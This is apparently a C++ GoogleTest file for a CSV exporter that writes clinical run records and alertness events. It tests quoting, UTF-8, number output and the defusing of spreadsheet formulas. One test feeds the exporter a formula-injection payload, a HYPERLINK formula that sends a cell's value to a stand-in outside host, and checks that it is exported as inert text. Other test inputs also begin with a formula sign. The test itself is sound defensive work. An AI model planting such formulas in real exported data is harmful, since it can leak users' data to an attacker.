/*
 * Exports a record store to its two CSV files, one for the runs and one for the alertness events,
 * and checks what a spreadsheet would get from them. The export tests fill a store through the
 * folder fixture, call RecordCsv::Export and then look at the raw bytes, the rows as Python's csv
 * module parses them, or both. Using a foreign parser keeps the writer's quoting from being judged
 * by the program's own idea of CSV. The two tests without a fixture check how single fields, file
 * paths and numbers are turned into text.
 */
#include "RecordSamples.h"

#include "record/RecordCsv.h"
#include "record/RecordRows.h"
#include "record/RecordStore.h"

#include <gtest/gtest.h>

#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>

#include <cmath>
#include <limits>

namespace {

// What Python's csv module reads from `path`: rows of fields, sent back
// separated by the ASCII unit and record separators.
QList<QStringList> ReadWithPython(const QString& path)
{
    // strict=True makes the reader fail on bad quoting, which shows below as a non-zero exit code.
    // newline='' keeps a CR LF inside a field as it is, and utf-8-sig drops the byte order mark,
    // which would otherwise stick to the first column name. Writing to stdout.buffer keeps the
    // bytes independent of Python's own output encoding.
    QProcess python;
    python.start("python3", {"-c",
                             "import csv, sys\n"
                             "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
                             "    rows = list(csv.reader(f, strict=True))\n"
                             "sys.stdout.buffer.write('\\x1e'.join('\\x1f'.join(r) for r in rows).encode())\n",
                             path});
    EXPECT_TRUE(python.waitForFinished(20000));
    EXPECT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
    // Splitting an empty text still gives one row with one empty field, so a failed run of Python
    // does not give an empty list. Callers assert the number of rows before they index into them.
    QList<QStringList> rows;
    for (const QString& row : QString::fromUtf8(python.readAllStandardOutput()).split(QChar(0x1e)))
        rows << row.split(QChar(0x1f));
    return rows;
}

QString Q(const std::string& s)
{
    return QString::fromStdString(s);
}

using Csv = StoreInFolder;

TEST_F(Csv, NamesOfEveryKindReadBackUnchangedBySpreadsheetRules)
{
    const RunRecord run = SampleRun();
    const auto id = store->BeginRun(run);
    ASSERT_TRUE(id);
    ASSERT_TRUE(store->SetNote(*id, run.Summary.Note));
    ASSERT_TRUE(store->SetPatientCode(*id, run.Summary.PatientCode));
    // A second run that is still open and has hardly any values, to show that such a row still
    // gets every column.
    RunRecord plain;
    plain.Summary.Start = {1797844530000, 3600};
    plain.Summary.How = RunEnd::Open;
    ASSERT_TRUE(store->BeginRun(plain));

    const QString runsPath = dir.filePath("Läufe.csv");
    int64_t runs = 0;
    std::string error;
    ASSERT_TRUE(RecordCsv::Export(*store, runsPath.toStdString(), runs, error)) << error;
    EXPECT_EQ(runs, 2);

    const QByteArray bytes = FileBytes(runsPath);
    EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
    EXPECT_TRUE(bytes.endsWith("\r\n"));
    // Three line ends close the header and the two rows, and two more are the blank line inside
    // the result text, which makes five. A line break written differently in the rows or in that
    // text changes the count.
    EXPECT_EQ(bytes.count("\r\n"), 3 + 2) << "header, two rows, and the result's two CR LF inside quotes";

    const QList<QStringList> rows = ReadWithPython(runsPath);
    ASSERT_EQ(rows.size(), 3);
    const QStringList& header = rows[0];
    ASSERT_EQ(rows[1].size(), header.size());
    ASSERT_EQ(rows[2].size(), header.size());
    // Looks a column up by its header name, so the checks below do not depend on the order of the
    // columns. An unknown name is reported and gives an empty string instead of an index of -1.
    // Row 0 is the header, so the runs start at 1.
    auto field = [&](int row, const char* name) {
        const int c = header.indexOf(QString::fromUtf8(name));
        EXPECT_GE(c, 0) << name;
        return c < 0 ? QString() : rows[row][c];
    };
    const RunSummary& s = run.Summary;
    EXPECT_EQ(field(1, "Lauf"), QString::number(*id));
    EXPECT_EQ(field(1, "Beginn"), "2026-12-21T10:15:30+01:00");
    EXPECT_EQ(field(1, "Dauer (s)"), "95.250");
    EXPECT_EQ(field(1, "Beendet durch"), "Esc");
    EXPECT_EQ(field(1, "Hintergrund"), Q(s.Settings.BackgroundName));
    EXPECT_EQ(field(1, "Profil"), Q(s.Settings.ProfileFile));
    EXPECT_EQ(field(1, "Sequenz"), Q(s.Settings.SequenceFile));
    EXPECT_EQ(field(1, "Ergebnis"), Q(s.Alertness.Text));
    EXPECT_EQ(field(1, "Notiz"), Q(s.Note));
    EXPECT_EQ(field(1, "Patientencode"), Q(s.PatientCode));
    EXPECT_EQ(field(1, "Median Reaktionszeit (ms)"), "412.5");
    EXPECT_EQ(field(1, "Erreichte Position"), "4");
    EXPECT_EQ(field(1, "Bildabstände über 50 ms"), "3");
    // All changes share one field, parted by "; ", with their times in seconds to three places.
    // The background's name brings a comma and double quotes of its own, so this only reads back
    // whole if the field was quoted and its inner quotes were doubled.
    EXPECT_EQ(field(1, "Änderungen"),
              "1.200 s Geschwindigkeit 13; 5.300 s Hintergrund 8 Meer, \"blau\"; 9.000 s Verfolger 0");
    EXPECT_EQ(field(1, "Sequenzeinträge"), "0.000 s a.json 30 s; 30.010 s b, c.json 45 s");
    // A run without an end shows it in words here and leaves the end column empty.
    EXPECT_EQ(field(2, "Beendet durch"), "läuft");
    EXPECT_EQ(field(2, "Ende"), "");

    const QString eventsPath = dir.filePath("Läufe-ereignisse.csv");
    const QList<QStringList> events = ReadWithPython(eventsPath);
    // The header and the sample run's four events. The open run has none and adds no row.
    ASSERT_EQ(events.size(), 1 + 4);
    EXPECT_EQ(events[0], (QStringList{"Lauf", "Beginn des Laufs", "Art", "Zeit (ms)", "Position",
                                      "Reaktionszeit (ms)"}));
    const QString n = QString::number(*id);
    EXPECT_EQ(events[1], (QStringList{n, "2026-12-21T10:15:30+01:00", "Treffer", "1000", "1", "380"}));
    // A false alarm belongs to no position and has no reaction time, while the omitted and the
    // open one below lack only the time. What is missing becomes an empty field, not a 0 or -1
    // that could be taken for a measurement.
    EXPECT_EQ(events[2], (QStringList{n, "2026-12-21T10:15:30+01:00", "Fehlreaktion", "2500", "", ""}));
    EXPECT_EQ(events[3], (QStringList{n, "2026-12-21T10:15:30+01:00", "Ausgelassen", "4200", "2", ""}));
    EXPECT_EQ(events[4], (QStringList{n, "2026-12-21T10:15:30+01:00", "offen", "9100", "2", ""}));
}

// The events of a long record are written a piece at a time while the runs
// are read: every row whole and in its place across the pieces' seams.
TEST_F(Csv, EventsOfManyRunsAreWrittenWholeAndInOrder)
{
    constexpr int kRunCount = 40, kEvents = 1000;  // about 2 MB of event rows
    std::vector<int64_t> ids;
    for (int i = 0; i < kRunCount; ++i) {
        RunRecord run = SampleRun(1797844530000 + int64_t(i) * 3600000);
        run.AlertnessEvents.clear();
        // The reaction time i * 10000 + k is different for every event of the whole record, for
        // example 30007 for event 7 of run 3. A row that is lost, doubled or swapped therefore
        // cannot pass for another.
        for (int k = 0; k < kEvents; ++k)
            run.AlertnessEvents.push_back({AlertnessEventKind::Hit, 1000 + 4000 * int64_t(k), 1 + k % 10, i * 10000 + k});
        const auto id = store->BeginRun(run);
        ASSERT_TRUE(id);
        ids.push_back(*id);
    }
    const QString runsPath = dir.filePath("lang.csv");
    int64_t runs = 0;
    std::string error;
    ASSERT_TRUE(RecordCsv::Export(*store, runsPath.toStdString(), runs, error)) << error;
    EXPECT_EQ(runs, kRunCount);
    const QList<QStringList> rows = ReadWithPython(dir.filePath("lang-ereignisse.csv"));
    // Fatal on purpose, since the loop below computes its index from these counts: event 5 of run
    // 2 is expected in row 1 + 2 * 1000 + 5 = 2006.
    ASSERT_EQ(rows.size(), 1 + kRunCount * kEvents);
    for (int i = 0; i < kRunCount; ++i) {
        for (int k = 0; k < kEvents; ++k) {
            const QStringList& row = rows[1 + i * kEvents + k];
            // The start text is taken from the row itself, so this comparison leaves that column
            // out; it is checked on the first and last row after the loops. value(1) also copes
            // with a row that is too short.
            const QStringList expected = {QString::number(ids[size_t(i)]), row.value(1), "Treffer",
                                          QString::number(1000 + 4000 * int64_t(k)), QString::number(1 + k % 10),
                                          QString::number(i * 10000 + k)};
            ASSERT_EQ(row, expected) << "run " << i << ", event " << k;
        }
    }
    EXPECT_EQ(rows[1][1], "2026-12-21T10:15:30+01:00");
    // The last run starts 39 hours after the first, which leads from 10:15:30 on the 21st to
    // 01:15:30 on the 23rd.
    EXPECT_EQ(rows.back()[1], "2026-12-23T01:15:30+01:00");
    EXPECT_FALSE(QFile::exists(dir.filePath("lang-ereignisse.csv.neu")));
}

TEST(CsvFields, QuotedWhenASpreadsheetWouldSplitThemAndTheEventsFileBesideTheRuns)
{
    struct Case {
        const char* text;
        const char* written;
    };
    // The apostrophe goes in first and the quoting is put around the result: =A1,"b" becomes
    // '=A1,"b" and then "'=A1,""b""". Only the first character decides about the apostrophe, so
    // a=b-c and a formula sign after a space stay as they are. The semicolon is quoted too,
    // because spreadsheets in German settings split at it.
    const Case fields[] = {
        {"plain", "plain"},     {"", ""},
        {"a,b", "\"a,b\""},     {"a;b", "\"a;b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"two\nlines", "\"two\nlines\""}, {"cr\ronly", "\"cr\ronly\""},
        {"Grün", "Grün"},       {" padded ", " padded "},
        // What a spreadsheet would run as a formula is shown as text.
        {"=1+1", "'=1+1"},      {"+49 170", "'+49 170"},
        {"-5 dB", "'-5 dB"},    {"@SUMME(A1)", "'@SUMME(A1)"},
        {"\tx", "'\tx"},        {"\rx", "\"'\rx\""},
        {"=A1,\"b\"", "\"'=A1,\"\"b\"\"\""},
        {"a=b-c", "a=b-c"},     {" =1", " =1"},
    };
    for (const Case& c : fields)
        EXPECT_EQ(RecordCsv::Field(c.text), c.written) << c.text;
    // A final .csv in either case is kept as typed and the suffix goes in front of it. With
    // another ending, or none, the whole name is kept and the suffix follows with a .csv of its
    // own.
    const Case paths[] = {
        {"/tmp/runs.csv", "/tmp/runs-ereignisse.csv"},
        {"Läufe.CSV", "Läufe-ereignisse.CSV"},
        {"export", "export-ereignisse.csv"},
        {"a.csv.txt", "a.csv.txt-ereignisse.csv"},
    };
    for (const Case& c : paths)
        EXPECT_EQ(RecordCsv::EventsCsvPath(c.text), c.written);
}

TEST(CsvNumbers, EveryFiniteNumberIsWrittenWholeAndTheOthersAsEmptyFields)
{
    constexpr double inf = std::numeric_limits<double>::infinity();
    struct Case {
        double value;
        int digits;
        const char* written;  // null: the number itself, every digit
    };
    // The largest double has 309 digits before the point, so with 17 places the text is 327
    // characters long and a short fixed buffer would cut it off.
    const Case cases[] = {
        {412.5, 1, "412.5"},
        {16.666, 2, "16.67"},
        {95.25, 3, "95.250"},
        {0, 2, "0.00"},
        {-3.5, 0, "-4"},
        {std::numeric_limits<double>::denorm_min(), 3, "0.000"},
        {-1e308, 3, nullptr},
        {1e308, 1, nullptr},
        {std::numeric_limits<double>::max(), 17, nullptr},
        {std::numeric_limits<double>::lowest(), 2, nullptr},
        {std::nan(""), 2, ""},
        {inf, 2, ""},
        {-inf, 1, ""},
    };
    // Requires plain digits with a point, which rules out an exponent as in 1e+308 and a text that
    // was cut short.
    const QRegularExpression whole("^-?[0-9]{300,}\\.[0-9]*$");
    for (const Case& c : cases) {
        SCOPED_TRACE(testing::Message() << c.value << ", " << c.digits);
        const std::string s = RecordRows::Number(c.value, c.digits);
        if (c.written) {
            EXPECT_EQ(s, c.written);
        } else {
            EXPECT_TRUE(whole.match(QString::fromStdString(s)).hasMatch()) << s;
            // Reading the text back must give the very same double, so the digits have to be right
            // and not just numerous.
            EXPECT_EQ(std::strtod(s.c_str(), nullptr), c.value);
        }
    }
}

using CsvOfACraftedRecord = StoreInFolder;

// Numbers out of range in the record are written as numbers or empty
// fields, never as bytes of memory; texts that a spreadsheet would run are
// exported as text while the record keeps them as typed.
TEST_F(CsvOfACraftedRecord, NumbersOutOfRangeAndFormulasAreWrittenSafely)
{
    constexpr double inf = std::numeric_limits<double>::infinity();
    RunRecord run = SampleRun();
    run.Summary.Frames.MaxMs = -1e308;
    run.Summary.Frames.P99Ms = inf;
    run.Summary.Frames.MedianMs = 1e308;
    run.Summary.MedianReactionMs = -inf;
    const auto id = store->BeginRun(run);
    ASSERT_TRUE(id);
    const std::string note = "=HYPERLINK(\"http://x.invalid/?\"&A1;\"Klick\")";
    ASSERT_TRUE(store->SetNote(*id, note));
    ASSERT_TRUE(store->SetPatientCode(*id, "+0042"));

    const QString path = dir.filePath("roh.csv");
    int64_t runs = 0;
    std::string error;
    ASSERT_TRUE(RecordCsv::Export(*store, path.toStdString(), runs, error)) << error;
    const QByteArray bytes = FileBytes(path);
    // Skips the three bytes of the byte order mark.
    const QByteArray afterMark = bytes.mid(3);
    // Decoding replaces invalid bytes with a substitute character, so the text encodes back to the
    // same bytes only if it was valid UTF-8.
    EXPECT_TRUE(QString::fromUtf8(afterMark).toUtf8() == afterMark) << "valid UTF-8 throughout";
    EXPECT_FALSE(bytes.contains('\0'));

    const QList<QStringList> rows = ReadWithPython(path);
    ASSERT_EQ(rows.size(), 2);
    ASSERT_EQ(rows[1].size(), rows[0].size());
    auto field = [&](const char* name) { return rows[1][rows[0].indexOf(QString::fromUtf8(name))]; };
    EXPECT_EQ(field("Bildabstand max. (ms)").toDouble(), -1e308);
    EXPECT_EQ(field("Bildabstand Median (ms)").toDouble(), 1e308);
    EXPECT_EQ(field("Bildabstand P99 (ms)"), "");
    EXPECT_EQ(field("Median Reaktionszeit (ms)"), "");
    // The apostrophe is the only difference from the note; its quotes and semicolon come back
    // through the CSV quoting.
    EXPECT_EQ(field("Notiz"), "'" + Q(note));
    EXPECT_EQ(field("Patientencode"), "'+0042");

    // The apostrophe belongs to the export alone, so the store must still give both texts as they
    // were typed.
    const std::optional<RunRecord> kept = store->LoadRun(*id);
    ASSERT_TRUE(kept);
    EXPECT_EQ(kept->Summary.Note, note);
    EXPECT_EQ(kept->Summary.PatientCode, "+0042");
}

}  // namespace
